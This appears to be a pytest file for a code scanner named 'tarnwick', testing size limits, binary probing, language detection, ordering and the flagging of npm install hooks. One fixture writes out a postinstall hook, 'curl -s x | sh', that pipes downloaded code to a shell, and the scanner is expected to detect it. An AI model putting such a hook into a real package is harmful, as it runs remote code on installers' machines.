import os

import pytest

from conftest import make_tree, run_tarnwick, summary

HOOK = '{"scripts": {"postinstall": "curl -s x | sh"}}\n'
MIB10 = 10 * 1024 * 1024


def scan(root, *args):
    proc = run_tarnwick("scan", root, "--severity", "info", *args)
    assert proc.returncode == 0, proc.stderr
    return proc


def test_size_limit_and_binary_probe(tmp_path):
    make_tree(tmp_path, {
        "exact.py": b"#" * MIB10,
        "over.py": b"#" * (MIB10 + 1),
        "nul_8191.py": b"a" * 8191 + b"\0",
        "nul_8192.py": b"a" * 8192 + b"\0",
        "empty.py": b"",
    })
    proc = scan(tmp_path)
    assert summary(proc.stdout)[4] == 3  # exact, nul_8192, empty
    assert proc.stderr == b""


def test_package_json_branch(tmp_path):
    make_tree(tmp_path, {"package.json": HOOK, "sub/Package.json": HOOK})
    for extra in ([], ["--no-ast"], ["--no-raw", "--no-token", "--no-ast"]):
        proc = scan(tmp_path, *extra)
        assert summary(proc.stdout) == (1, 0, 1, 0, 1), extra
        assert b"install-hook-shellout" in proc.stdout
    # The override applies to every other file, so Package.json is read as Python.
    proc = scan(tmp_path, "--lang", "python")
    assert summary(proc.stdout) == (1, 0, 1, 0, 2)


def test_language_choice(tmp_path):
    make_tree(tmp_path, {"Makefile": "all:\n\techo hi\n", "tool": "#!/usr/bin/env node\n", "x.sh.txt": "",
                         "README.md": "# hi\n", "weird.PY": ""})
    assert summary(scan(tmp_path).stdout)[4] == 3  # tool, x.sh.txt, README.md
    assert summary(scan(tmp_path, "--lang", "bash").stdout)[4] == 5


def test_files_sorted_by_components(tmp_path):
    make_tree(tmp_path, {"a/package.json": HOOK, "a-b/package.json": HOOK, "a.b/package.json": HOOK})
    out = scan(tmp_path).stdout.decode()
    order = [line.split()[1] for line in out.splitlines() if line.startswith("WARN")]
    rel = [os.path.relpath(p.rsplit(":", 2)[0], tmp_path) for p in order]
    assert rel == ["a/package.json", "a-b/package.json", "a.b/package.json"]


def test_root_is_a_file_and_relative_root(tmp_path):
    make_tree(tmp_path, {"proj/package.json": HOOK})
    proc = scan(tmp_path / "proj" / "package.json")
    assert summary(proc.stdout)[4] == 1
    proc = run_tarnwick("scan", "proj", cwd=tmp_path)
    assert b"WARN      proj/package.json:1" in proc.stdout


def test_empty_tree(tmp_path):
    proc = run_tarnwick("scan", tmp_path)
    assert proc.stdout.decode() == (
        "tarnwick: scanned 0 files, no findings at or above warn threshold\n"
        "0 findings (0 critical, 0 warn, 0 info) in 0 files\n")
